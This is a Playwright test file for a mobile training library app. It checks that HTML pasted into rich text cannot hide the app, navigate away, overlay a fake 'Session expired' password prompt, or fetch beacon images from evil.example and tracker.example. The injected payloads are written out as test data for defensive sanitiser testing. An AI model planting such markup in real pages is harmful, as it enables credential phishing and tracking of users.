// Markup pasted from a web page into a library item's rich text: it may neither restyle the app nor
// take the web view away from it (a form's submit, an image map's link).
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DEMO } from '../../devorg/seed/users';
import { LIBRARY } from '../../devorg/seed/library';
import { sameId } from '../../devorg/ids';
import { NOTHING_MORE_MS, appUrl, devOrgAdmin, openHomeAs, useBrowser } from './harness';

const SESSION_KEY = 'morvek.oauth.session';

/** Writes the item's rich text through the org's REST API with the tab's own session. */
function writeRichText(page: Page, id: string, html: string): Promise<number> {
  return page.evaluate(
    async ({ key, id, html }) => {
      const session = JSON.parse(sessionStorage.getItem(key) ?? '{}') as {
        accessToken: string;
        instanceUrl: string;
      };
      const response = await fetch(
        `${session.instanceUrl}/services/data/v42.0/sobjects/Library_Mobile_Training__c/${id}`,
        {
          method: 'PATCH',
          headers: { Authorization: `Bearer ${session.accessToken}`, 'Content-Type': 'application/json' },
          body: JSON.stringify({ Library_Content_Text_Rich__c: html }),
        },
      );
      return response.status;
    },
    { key: SESSION_KEY, id, html },
  );
}

/** Opens home as the rep; resolves with the Id of the library row of pasted markup, once it shows. */
async function openPastedItem(page: Page): Promise<string> {
  await openHomeAs(page, DEMO.rep);
  const rows = page.locator('[data-test="library-rows"] .home-row');
  await rows.first().waitFor();
  const ids = await rows.evaluateAll((all) => all.map((r) => r.getAttribute('data-id') ?? ''));
  return ids.find((candidate) => sameId(candidate, LIBRARY.pastedMarkup))!;
}

describe('pasted markup in rich text', () => {
  const session = useBrowser();

  beforeAll(() => devOrgAdmin('reset'));
  // The item's seeded text back for the roads after this one.
  afterAll(() => devOrgAdmin('reset'));

  it('neither restyles the app nor leaves it through a form or an image map', async () => {
    const { page, context } = session;
    const id = await openPastedItem(page);
    const elsewhere = appUrl('error.html');
    const map = encodeURIComponent(
      '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" fill="#ccc"/></svg>',
    );
    expect(
      await writeRichText(
        page,
        id,
        '<p>Handout</p><style>.home-screen { display: none }</style>' +
          `<form action="${elsewhere}"><input name="q" value="x"><button type="submit">Send</button></form>` +
          `<img usemap="#handout" width="120" height="40" alt="" src="data:image/svg+xml,${map}">` +
          `<map name="handout"><area shape="default" href="${elsewhere}" alt="Handout"></map>`,
      ),
    ).toBe(204);

    await page.reload();
    await page.locator('[data-test="greeting"]').waitFor();
    const rich = page.locator(`[data-test="library-rows"] .home-row[data-id="${id}"] .content-row__rich`);
    await expect.poll(() => rich.innerText()).toContain('Handout');
    expect(await page.locator('#app style, #app form').count()).toBe(0);
    expect(await page.locator('.home-screen').evaluate((el) => getComputedStyle(el).display)).not.toBe(
      'none',
    );
    await rich.scrollIntoViewIfNeeded();

    // Neither the form nor its controls are left: nothing to submit, no field to type a password in.
    expect(await rich.locator('input, button, select, textarea').count()).toBe(0);
    // The map's link opens outside the app, as every link of rich text does.
    const opened = context.waitForEvent('page', { timeout: 5000 });
    await rich.locator('img[usemap]').click();
    expect((await opened).url()).toBe(elsewhere);
    await page.waitForTimeout(NOTHING_MORE_MS);
    expect(page.url()).toBe(appUrl('index.html#/home'));
    expect(session.pageErrors).toEqual([]);
  });

  it('cannot cover the app: a fixed full-screen layer with a password field stays inside its box', async () => {
    const { page } = session;
    const id = await openPastedItem(page);
    expect(
      await writeRichText(
        page,
        id,
        '<p style="color: rgb(200, 0, 0); position: relative; top: -500px">Handout</p>' +
          '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
          '<p>Session expired, sign in again</p><input type="password" name="pw"></div>' +
          '<span style="background-image:url(https://evil.example/beacon.png)">x</span>',
      ),
    ).toBe(204);
    await page.reload();
    await page.locator('[data-test="greeting"]').waitFor();
    const rich = page.locator(`[data-test="library-rows"] .home-row[data-id="${id}"] .content-row__rich`);
    await expect.poll(() => rich.innerText()).toContain('Handout');
    // Only the harmless declarations are left.
    expect(await rich.locator('p').first().getAttribute('style')).toBe('color: rgb(200, 0, 0)');
    expect(await rich.locator('[style*="position"], [style*="url("], [style*="z-index"]').count()).toBe(0);
    // Whatever the markup asks, the header stays on top and answers taps.
    const header = (await page.locator('header.navigation-bar').boundingBox())!;
    const top = await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest('header.navigation-bar') !== null,
      { x: header.x + header.width / 2, y: header.y + header.height / 2 },
    );
    expect(top).toBe(true);
    const box = (await rich.boundingBox())!;
    const layer = (await rich.locator('div').first().boundingBox())!;
    expect(layer.y).toBeGreaterThanOrEqual(box.y - 1);
    expect(layer.y + layer.height).toBeLessThanOrEqual(box.y + box.height + 1);
    expect(await rich.locator('input').count()).toBe(0);
    expect(session.pageErrors).toEqual([]);
  });

  it('cannot make the device call another site: a picture from an unknown host is never fetched', async () => {
    const { page, context } = session;
    const fetched: string[] = [];
    await context.route('https://tracker.example/**', (route) => {
      fetched.push(route.request().url());
      return route.fulfill({ contentType: 'image/png', body: Buffer.alloc(0) });
    });
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (e) =>
        console.error(`Content Security Policy refused ${e.violatedDirective} ${e.blockedURI}`),
      );
    });
    const refused: string[] = [];
    page.on('console', (m) => {
      if (/Content Security Policy refused/.test(m.text())) refused.push(m.text());
    });
    const id = await openPastedItem(page);
    expect(
      await writeRichText(
        page,
        id,
        '<p>Beacon</p><img src="https://tracker.example/beacon.png?user=rep" alt="">',
      ),
    ).toBe(204);
    await page.reload();
    const rich = page.locator(`[data-test="library-rows"] .home-row[data-id="${id}"] .content-row__rich`);
    await expect.poll(() => rich.innerText()).toContain('Beacon');
    await expect
      .poll(() => refused)
      .toEqual(['Content Security Policy refused img-src https://tracker.example/beacon.png?user=rep']);
    expect(fetched).toEqual([]);
    expect(session.pageErrors).toEqual([]);
  });
});
